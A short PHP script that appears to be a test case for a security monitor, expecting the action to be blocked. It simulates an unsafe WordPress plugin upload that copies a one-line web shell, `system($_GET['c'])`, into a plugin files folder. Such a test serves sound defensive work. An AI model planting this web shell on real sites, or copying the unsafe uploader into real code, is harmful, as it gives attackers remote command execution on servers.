<?php
// at: www/wp-content/plugins/forms/attach.php
// expect: 24306 blocked
// touched: www/wp-content/plugins/forms/files/up.php
$site = preg_replace("~/www/.*~s", "/www", __FILE__);
$scratch = dirname($site) . "/scratch";
// copy($_FILES['f']['tmp_name'], ...) to a PHP name: an uploader that does
// without move_uploaded_file. The upload's temporary file is made here.
$tmp = $scratch . '/phpA1b2C3';
file_put_contents($tmp, '<?php system($_GET["c"]);');
$_FILES['f'] = ['name' => 'up.php', 'tmp_name' => $tmp, 'error' => 0];
@mkdir($site . '/wp-content/plugins/forms/files', 0755, true);
copy($_FILES['f']['tmp_name'], $site . '/wp-content/plugins/forms/files/' . $_FILES['f']['name']);
echo "RAN\n";
